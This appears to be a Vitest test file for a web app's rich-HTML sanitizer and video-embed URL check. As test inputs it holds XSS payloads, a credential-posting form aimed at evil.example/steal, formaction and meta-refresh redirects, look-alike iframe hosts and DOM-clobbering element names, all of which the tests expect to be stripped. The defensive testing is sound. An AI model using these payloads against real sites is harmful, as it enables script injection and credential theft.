import { describe, expect, it } from 'vitest';
import { VIDEO_FRAME_SANDBOX, isVideoEmbedAddress, purifyRichHtml } from './rich-html';

const kept = (src: string) =>
  `<iframe src="${src}" sandbox="${VIDEO_FRAME_SANDBOX}" allowfullscreen="" title="Video"></iframe>`;

describe('purifyRichHtml', () => {
  it.each([
    ['<p style="color: red">Hi</p>', '<p style="color: red">Hi</p>'],
    ['<img src="x.png" onerror="alert(1)">', '<img src="x.png" alt="">'],
    ['<img src="x.png" alt="A quay">', '<img src="x.png" alt="A quay">'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<script>alert(1)</script><b>b</b>', '<b>b</b>'],
    [
      '<a href="https://a.example" target="_blank">a</a>',
      '<a href="https://a.example" target="_blank" rel="noopener noreferrer">a</a>',
    ],
    [undefined, ''],
    [42, ''],
  ])('%s', (html, clean) => {
    expect(purifyRichHtml(html)).toBe(clean);
  });

  describe('what editors use stays', () => {
    it.each([
      [
        'sizes and alignment',
        '<p style="text-align: center; font-size: 18px">Centred</p>',
        '<p style="text-align: center; font-size: 18px">Centred</p>',
      ],
      [
        'a table',
        '<table><tbody><tr><td style="color: blue">1</td></tr></tbody></table>',
        '<table><tbody><tr><td style="color: blue">1</td></tr></tbody></table>',
      ],
      [
        'a picture',
        '<img src="https://cdn.example/a.png" alt="A">',
        '<img src="https://cdn.example/a.png" alt="A">',
      ],
      [
        'a YouTube embed, sandboxed',
        '<iframe width="560" height="315" src="https://www.youtube.com/embed/abc123" frameborder="0" allow="autoplay" allowfullscreen></iframe>',
        '<iframe width="560" height="315" src="https://www.youtube.com/embed/abc123" sandbox="allow-scripts allow-same-origin allow-presentation" allowfullscreen="" title="Video"></iframe>',
      ],
      [
        'an embed the editor named keeps its name',
        '<iframe src="https://player.vimeo.com/video/76979871" title="Regatta start"></iframe>',
        '<iframe src="https://player.vimeo.com/video/76979871" title="Regatta start" sandbox="allow-scripts allow-same-origin allow-presentation" allowfullscreen=""></iframe>',
      ],
      [
        'a youtube-nocookie embed',
        '<iframe src="https://www.youtube-nocookie.com/embed/abc123?rel=0"></iframe>',
        kept('https://www.youtube-nocookie.com/embed/abc123?rel=0'),
      ],
      [
        'a Vimeo player whose own sandbox is replaced',
        '<iframe src="https://player.vimeo.com/video/76979871" sandbox="allow-top-navigation allow-popups"></iframe>',
        kept('https://player.vimeo.com/video/76979871'),
      ],
    ])('%s', (_name, html, clean) => {
      expect(purifyRichHtml(html)).toBe(clean);
    });
  });

  // A dropped element's text stays as plain text.
  describe('what could cover the app, post off-site or pose as a window property goes', () => {
    it.each([
      [
        'a page-wide style element',
        '<p>Text</p><style>body * {visibility:hidden}</style><p>More</p>',
        '<p>Text</p><p>More</p>',
      ],
      [
        'a form with a password field',
        '<form action="https://evil.example/steal"><input name="user"><input type="password" name="password"><button>Log in</button></form><p>After</p>',
        'Log in<p>After</p>',
      ],
      [
        'loose form controls',
        '<textarea>t</textarea><select><option>o</option></select><input type="submit" formaction="https://evil.example"><button formaction="https://evil.example">b</button>',
        't<option>o</option>b',
      ],
      [
        'an element named after the native bridge',
        '<div id="velmoraNative"><img name="splashScreen" src="a.png"></div>',
        '<div id="user-content-velmoraNative"><img src="a.png" name="user-content-splashScreen" alt=""></div>',
      ],
      [
        'a frame of another site',
        '<iframe src="https://evil.example/"></iframe><p>x</p>',
        '<p>x</p>',
      ],
      [
        'a frame without an address',
        '<iframe srcdoc="<script>top.location=1</script>"></iframe>',
        '',
      ],
      [
        'a YouTube watch page as a frame',
        '<iframe src="https://www.youtube.com/watch?v=abc"></iframe>',
        '',
      ],
      ['an http YouTube embed', '<iframe src="http://www.youtube.com/embed/abc"></iframe>', ''],
      [
        'a look-alike host',
        '<iframe src="https://www.youtube.com.evil.example/embed/abc"></iframe>',
        '',
      ],
      ['a javascript frame', '<iframe src="javascript:alert(1)"></iframe>', ''],
      [
        'an object',
        '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/">',
        '',
      ],
      ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', ''],
    ])('%s', (_name, html, clean) => {
      expect(purifyRichHtml(html)).toBe(clean);
    });
  });

  it('keeps the fixed-position link as markup; the confined body box holds it (see the page styles)', () => {
    const html =
      '<a href="https://evil.example" style="position: fixed; inset: 0; z-index: 99999">x</a>';
    expect(purifyRichHtml(html)).toBe(html);
  });
});

describe('isVideoEmbedAddress', () => {
  it.each([
    ['https://www.youtube.com/embed/abc', true],
    ['https://www.youtube-nocookie.com/embed/abc', true],
    ['https://player.vimeo.com/video/123', true],
    ['https://www.youtube.com/embed/', false],
    ['https://youtube.com/embed/abc', false],
    ['https://player.vimeo.com/123', false],
    ['https://user@www.youtube.com/embed/abc', false],
    ['https://www.youtube.com:8443/embed/abc', false],
    ['//www.youtube.com/embed/abc', false],
    [null, false],
  ])('%s: %s', (src, ok) => {
    expect(isVideoEmbedAddress(src)).toBe(ok);
  });
});
